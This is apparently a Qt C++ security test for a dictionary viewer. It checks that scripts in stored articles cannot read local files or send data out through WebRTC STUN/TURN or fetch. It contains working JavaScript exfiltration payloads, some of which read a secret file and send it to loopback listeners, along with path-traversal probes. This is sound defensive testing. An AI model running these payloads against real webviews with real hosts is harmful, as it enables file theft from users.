// A stored article cannot read the user's files nor send anything out: a
// UDP listener and an HTTP server of the test (127.0.0.1, port 0) stand
// where a STUN or TURN server would, and see nothing from the view, while a
// plain engine in a child process does reach them with the same script.
// Three walls, each shown on its own: the engine opens no UDP for WebRTC,
// the page has no peer-connection constructors, and a page file runs no
// script but its own. The page files sit in a folder of their own, so a
// secret beside that folder cannot be read.
#include <sys/stat.h>

#include <QProcess>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTimer>
#include <QUdpSocket>
#include <QWebEnginePage>
#include <QWebEngineView>
#include <cstdio>
#include <memory>

#include "index/word_list_pane.h"
#include "platform/temp_dir.h"
#include "tests/gui/page_script.h"
#include "tests/gui/ui_fixture.h"
#include "tests/gui/view_window.h"
#include "ui/kelmar_view.h"
#include "ui/page_scheme.h"
#include "ui/web_engine_setup.h"

using kelmar::testing::UiWord;
using kelmar::testing::UiWorld;
using kelmar::ui::CKelmarView;
using kelmar::ui::CTrGr;

namespace {

// Counts what arrives on loopback: datagrams on one port, connections and
// request lines on another.
class Listeners : public QObject {
public:
    Listeners() {
        udp.bind(QHostAddress::LocalHost, 0);
        connect(&udp, &QUdpSocket::readyRead, this, [this] {
            while (udp.hasPendingDatagrams()) {
                QByteArray datagram(int(udp.pendingDatagramSize()), '\0');
                udp.readDatagram(datagram.data(), datagram.size());
                datagrams << datagram;
            }
        });
        connect(&tcp, &QTcpServer::newConnection, this, [this] {
            while (QTcpSocket* socket = tcp.nextPendingConnection()) {
                ++connections;
                connect(socket, &QTcpSocket::readyRead, socket, [this, socket] {
                    requests << socket->readAll();
                    socket->write("HTTP/1.1 204 No Content\r\nConnection: close\r\n\r\n");
                    socket->disconnectFromHost();
                });
                connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
            }
        });
        tcp.listen(QHostAddress::LocalHost, 0);
    }
    void reset() {
        datagrams.clear();
        requests.clear();
        connections = 0;
    }
    QString seen() const {
        QStringList all;
        for (const QByteArray& d : datagrams) all << QString::fromLatin1(d.toHex());
        for (const QByteArray& r : requests) all << QString::fromLatin1(r.left(200));
        return QStringLiteral("%1 datagrams, %2 connections: %3")
            .arg(datagrams.size())
            .arg(connections)
            .arg(all.join(QLatin1Char(' ')));
    }
    QUdpSocket udp;
    QTcpServer tcp;
    QList<QByteArray> datagrams;
    QList<QByteArray> requests;
    int connections = 0;
};

// %1 the UDP port, %2 the TCP port, %3 the secret's path relative to the page.
struct Attack {
    const char* name;
    const char* script;
};
constexpr Attack kAttacks[] = {
    // As reported: the secret beside the page, out as a TURN user name.
    {"turn exfiltration",
     "fetch('file://'+location.pathname.replace(/[^/]*$/,'')+'%3').then(r=>r.text()).then(t=>{"
     "var pc=new RTCPeerConnection({iceServers:[{urls:'turn:127.0.0.1:%1?transport=udp',"
     "username:'EXFIL-'+t.trim(),credential:'x'}]});pc.createDataChannel('d');"
     "pc.createOffer().then(o=>pc.setLocalDescription(o))})"},
    {"stun",
     "var pc=new RTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:%1'}]});"
     "pc.createDataChannel('d');pc.createOffer().then(o=>pc.setLocalDescription(o));"},
    {"turn over tcp",
     "var pc=new RTCPeerConnection({iceServers:[{urls:'turn:127.0.0.1:%2?transport=tcp',"
     "username:'u',credential:'x'}]});pc.createDataChannel('d');"
     "pc.createOffer().then(o=>pc.setLocalDescription(o));"},
    {"webkit prefix",
     "var pc=new webkitRTCPeerConnection({iceServers:[{urls:'stun:127.0.0.1:%1'}]});"
     "pc.createDataChannel('d');pc.createOffer().then(o=>pc.setLocalDescription(o));"},
    {"fetch out",
     "fetch('file://'+location.pathname.replace(/[^/]*$/,'')+'%3').then(r=>r.text())"
     ".then(t=>fetch('http://127.0.0.1:%2/'+t))"},
};
constexpr int kAttackCount = int(std::size(kAttacks));

QString attackScript(int attack, const Listeners& at, const QString& secret) {
    return QString::fromLatin1(kAttacks[attack].script)
        .replace(QLatin1String("%1"), QString::number(at.udp.localPort()))
        .replace(QLatin1String("%2"), QString::number(at.tcp.serverPort()))
        .replace(QLatin1String("%3"), secret);
}

// Where a peer connection still gets made, the engine gathers for a while.
void settle() { QTest::qWait(3000); }

// The child's side: the attack in an engine that the program did not set
// up, which shows the attack does reach the listeners. Returns when done.
int runBareEngine(int argc, char** argv) {
    kelmar::testing::allowWebEngineAsRoot();
    QApplication app(argc, argv);
    QWebEngineView view;
    view.resize(300, 200);
    view.show();
    const QString script = QString::fromUtf8(argv[2]);
    // It runs until the test has seen its traffic and kills it: on a loaded
    // machine gathering the candidates can take longer than any short stay.
    // What it reached goes to the test, for its message when nothing arrives.
    QObject::connect(&view, &QWebEngineView::loadFinished, &view, [&](bool ok) {
        std::fprintf(stderr, "bare engine: page loaded (%s)\n", ok ? "ok" : "failed");
        view.page()->runJavaScript(script, [](const QVariant&) {
            std::fprintf(stderr, "bare engine: attack script ran\n");
        });
    });
    view.setHtml(QStringLiteral("<html><body>bare</body></html>"),
                 QUrl(QStringLiteral("http://127.0.0.1:9/")));
    QTimer::singleShot(90000, &app, &QCoreApplication::quit);
    return app.exec();
}

}  // namespace

class PageExfiltrationTest : public QObject {
    Q_OBJECT
private:
    Listeners m_listeners;
    std::unique_ptr<UiWorld> m_world;
    std::string m_runtime, m_pageDir;
    std::unique_ptr<kelmar::render::PageFiles> m_pages;
    std::unique_ptr<kelmar::render::LookupRoad> m_road;
    std::unique_ptr<kelmar::ui::PaneContext> m_context;
    kelmar::render::DictionaryMode m_mode = kelmar::render::DictionaryMode::Paradigm;
    std::unique_ptr<kelmar::testing::ViewWindow> m_window;
    CTrGr* m_pane = nullptr;
    CKelmarView* m_view = nullptr;
    std::vector<std::string> m_shown;
    int m_row = -1;

    QVariant evaluate(const QString& script) {
        return kelmar::testing::RunPageScript(m_view->page(), script);
    }
    // The test's own script waits for a promise and returns what it gave.
    QString awaited(const QString& promise) {
        evaluate(QStringLiteral("window.__r = 'pending'; (%1).then(function (v) { window.__r = "
                                "'ok:' + v; }, function (e) { window.__r = 'refused'; }); ''")
                     .arg(promise));
        QString result;
        [[maybe_unused]] const bool answered = QTest::qWaitFor(
            [&] {
                result = evaluate(QStringLiteral("window.__r")).toString();
                return result != QLatin1String("pending");
            },
            10000);
        return result;
    }
    void showRow(int row) {
        if (row == m_row) return;
        m_row = row;
        QSignalSpy loaded(m_view, &QWebEngineView::loadFinished);
        m_pane->setRowState(row);
        QVERIFY(loaded.wait(60000));
    }
    // Runs a peer connection of the test's own (no page policy stops it) from
    // a constructor the page no longer has: a fresh frame's.
    QString peerFromAFreshFrame(const QString& server) {
        return evaluate(QStringLiteral(R"(
            (function () {
              var f = document.createElement('iframe');
              document.body.appendChild(f);
              var P = f.contentWindow.RTCPeerConnection;
              if (typeof P !== 'function') return 'none';
              var pc = new P({iceServers: [%1]});
              pc.createDataChannel('d');
              pc.createOffer().then(function (o) { return pc.setLocalDescription(o); });
              return 'made';
            })())")
                            .arg(server))
            .toString();
    }

private slots:
    void initTestCase() {
        QVERIFY(m_listeners.udp.state() == QAbstractSocket::BoundState);
        QVERIFY(m_listeners.tcp.isListening());
        // One phraseology unit per attack, its script in the stored article.
        std::vector<UiWord> words;
        std::string headword = "а";
        for (int a = 0; a < kAttackCount; ++a) {
            headword += "б";
            UiWord w{headword, 700 + a, true};
            const QString script = attackScript(a, m_listeners, QStringLiteral("../secret.txt"));
            w.units = {{std::string("unit ") + kAttacks[a].name,
                        "<p id=\"marker\">стаття</p><script>document.title = 'ran'; " +
                            script.toStdString() + "</script>"}};
            words.push_back(w);
        }
        m_world = std::make_unique<UiWorld>("ui_page_exfiltration_test", 0, words);
        kelmar::testing::writeFile(m_world->cdRoot + "k.htm", "<html><body>Початок</body></html>");
        // The program's layout: the runtime folder, the pages' own folder in it.
        m_runtime = m_world->dir + "runtime/";
        std::filesystem::create_directories(m_runtime);
        chmod(m_runtime.c_str(), 0700);
        m_pageDir = kelmar::platform::PageFileDirectory(m_runtime, getuid());
        QCOMPARE(QString::fromStdString(m_pageDir),
                 QString::fromStdString(m_runtime + "kelmar-pages/"));
        kelmar::testing::writeFile(m_runtime + "secret.txt", "SECRET-IN-RUNTIME-DIR\n");

        m_pages = std::make_unique<kelmar::render::PageFiles>(m_pageDir);
        m_road = std::make_unique<kelmar::render::LookupRoad>(m_world->index, kelmar::db::Records(),
                                                              *m_pages);
        m_context = std::make_unique<kelmar::ui::PaneContext>(
            kelmar::ui::PaneContext{m_world->index, *m_road, kelmar::db::Records(), m_mode});
        m_context->cdRoot = m_world->cdRoot;
        m_context->reportError = [this](const std::exception& e) {
            m_world->errors.push_back(e.what());
        };
        m_window = std::make_unique<kelmar::testing::ViewWindow>(*m_context);
        m_pane = m_window->pane;
        m_view = m_window->view;
        QVERIFY(m_window->start());
        m_window->showPagesOf(*m_pages, m_shown);
        m_pane->onDictionaryCommand(kelmar::ui::kCommandPhraseology);
    }
    void cleanupTestCase() {
        m_window.reset();
        if (m_pages) m_pages->RemoveAll();
        m_world.reset();
    }

    // All walls together: nothing arrives, the script of the article never
    // ran, and the page's own script still opens and closes the unit.
    void nothingLeavesTheView_data() {
        QTest::addColumn<int>("attack");
        for (int a = 0; a < kAttackCount; ++a) QTest::newRow(kAttacks[a].name) << a;
    }
    void nothingLeavesTheView() {
        QFETCH(int, attack);
        m_listeners.reset();
        showRow(attack);
        QCOMPARE(QString::fromStdString(m_shown.back()).left(int(m_pageDir.size())),
                 QString::fromStdString(m_pageDir));
        settle();
        QVERIFY2(m_listeners.datagrams.isEmpty() && m_listeners.connections == 0,
                 qPrintable(m_listeners.seen()));
        QVERIFY(evaluate(QStringLiteral("document.title")).toString() != QLatin1String("ran"));
        const QString display =
            QStringLiteral("getComputedStyle(document.getElementById('div2')).display");
        QCOMPARE(evaluate(display).toString(), QStringLiteral("none"));
        evaluate(QStringLiteral("document.querySelector('h4[onclick]').click(); ''"));
        QCOMPARE(evaluate(display).toString(), QStringLiteral("block"));
        evaluate(QStringLiteral("document.querySelector('h4[onclick]').click(); ''"));
        QCOMPARE(evaluate(display).toString(), QStringLiteral("none"));
        QVERIFY(m_world->errors.empty());
    }

    // Second wall: the page's world has no constructors left.
    void thePageHasNoPeerConstructors_data() {
        QTest::addColumn<QString>("name");
        for (const char* name : {"RTCPeerConnection", "webkitRTCPeerConnection", "RTCDataChannel",
                                 "RTCSessionDescription", "RTCIceCandidate"})
            QTest::newRow(name) << QString::fromLatin1(name);
    }
    void thePageHasNoPeerConstructors() {
        QFETCH(QString, name);
        showRow(1);
        QCOMPARE(evaluate(QStringLiteral("typeof window.%1").arg(name)).toString(),
                 QStringLiteral("undefined"));
        // Nor may a script put one back.
        evaluate(QStringLiteral("try { window.%1 = function () {}; } catch (e) {} ''").arg(name));
        QCOMPARE(evaluate(QStringLiteral("typeof window.%1").arg(name)).toString(),
                 QStringLiteral("undefined"));
    }

    // First wall on its own: a peer connection made anyway (a fresh frame
    // still has the constructor, and the test's script is no page script)
    // sends nothing, because the engine opens no UDP for it.
    void theEngineOpensNoUdpForAPeer_data() {
        QTest::addColumn<QString>("server");
        const QString udp = QString::number(m_listeners.udp.localPort());
        const QString tcp = QString::number(m_listeners.tcp.serverPort());
        QTest::newRow("stun") << QStringLiteral("{urls: 'stun:127.0.0.1:%1'}").arg(udp);
        QTest::newRow("turn over udp")
            << QStringLiteral(
                   "{urls: 'turn:127.0.0.1:%1?transport=udp', username: 'u', "
                   "credential: 'x'}")
                   .arg(udp);
        QTest::newRow("turn over tcp")
            << QStringLiteral(
                   "{urls: 'turn:127.0.0.1:%1?transport=tcp', username: 'u', "
                   "credential: 'x'}")
                   .arg(tcp);
    }
    void theEngineOpensNoUdpForAPeer() {
        QFETCH(QString, server);
        showRow(1);
        m_listeners.reset();
        const QString made = peerFromAFreshFrame(server);
        if (made != QLatin1String("made")) QSKIP("no constructor to try the engine with");
        settle();
        QVERIFY2(m_listeners.datagrams.isEmpty() && m_listeners.connections == 0,
                 qPrintable(m_listeners.seen()));
    }

    // Third wall on its own: a script in a stored article does not run; the
    // policy lets the page's own script run only by its nonce.
    void anArticleScriptDoesNotRun() {
        showRow(0);
        QVERIFY(evaluate(QStringLiteral("document.getElementById('marker') !== null")).toBool());
        QCOMPARE(evaluate(QStringLiteral("typeof MakeT")).toString(), QStringLiteral("function"));
        QVERIFY(evaluate(QStringLiteral("document.title")).toString() != QLatin1String("ran"));
        QCOMPARE(
            evaluate(QStringLiteral("document.querySelectorAll('script[nonce]').length")).toInt(),
            1);
    }

    // The page may read its own folder (its own files) and nothing beside it.
    void aSecretBesideThePagesCannotBeRead_data() {
        QTest::addColumn<QString>("url");
        QTest::addColumn<bool>("readable");
        const QString runtime = QString::fromStdString(m_runtime);
        const QString pages = QString::fromStdString(m_pageDir);
        QTest::newRow("file url") << QStringLiteral("file://%1secret.txt").arg(runtime) << false;
        QTest::newRow("page scheme")
            << QStringLiteral("kelmar-page://pages%1secret.txt").arg(runtime) << false;
        QTest::newRow("dot dot from the page folder")
            << QStringLiteral("kelmar-page://pages%1../secret.txt").arg(pages) << false;
        QTest::newRow("a file of its own folder")
            << QStringLiteral("file://%1blk$00.tmp").arg(pages) << true;
    }
    void aSecretBesideThePagesCannotBeRead() {
        QFETCH(QString, url);
        QFETCH(bool, readable);
        showRow(0);
        const QString got = awaited(QStringLiteral("fetch('%1').then(function (r) { return "
                                                   "r.text(); })")
                                        .arg(url));
        QVERIFY2(!got.contains(QLatin1String("SECRET")), qPrintable(got));
        QVERIFY2(got.startsWith(QLatin1String("ok:")) == readable, qPrintable(got.left(80)));
    }

    // The attacks do reach the listeners from an engine the program did not
    // set up: the tests above show walls, not an attack that never sends.
    void aBareEngineDoesSend_data() {
        QTest::addColumn<int>("attack");
        QTest::newRow("stun") << 1;
        QTest::newRow("turn over tcp") << 2;
    }
    void aBareEngineDoesSend() {
        QFETCH(int, attack);
        m_listeners.reset();
        QProcess child;
        QProcessEnvironment env = QProcessEnvironment::systemEnvironment();
        env.remove(QStringLiteral("QTWEBENGINE_CHROMIUM_FLAGS"));
        child.setProcessEnvironment(env);
        child.setProcessChannelMode(QProcess::MergedChannels);
        child.start(QCoreApplication::applicationFilePath(),
                    {QStringLiteral("--bare-engine"),
                     attackScript(attack, m_listeners, QStringLiteral("none"))});
        QVERIFY(child.waitForStarted(20000));
        QByteArray said;
        const auto sent = [&] {
            said += child.readAll();
            return !m_listeners.datagrams.isEmpty() || m_listeners.connections > 0;
        };
        QTRY_VERIFY2_WITH_TIMEOUT(
            sent(),
            qPrintable(
                QStringLiteral("the bare engine sent nothing within 80 s; its last words: %1")
                    .arg(QString::fromUtf8(said.right(2000)))),
            80000);
        child.kill();
        child.waitForFinished(60000);
    }
};

int main(int argc, char** argv) {
    if (argc == 3 && qstrcmp(argv[1], "--bare-engine") == 0) return runBareEngine(argc, argv);
    kelmar::ui::PrepareWebEngine();
    kelmar::testing::allowWebEngineAsRoot();
    QApplication app(argc, argv);
    PageExfiltrationTest test;
    return QTest::qExec(&test, argc, argv);
}
#include "ui_page_exfiltration_test.moc"
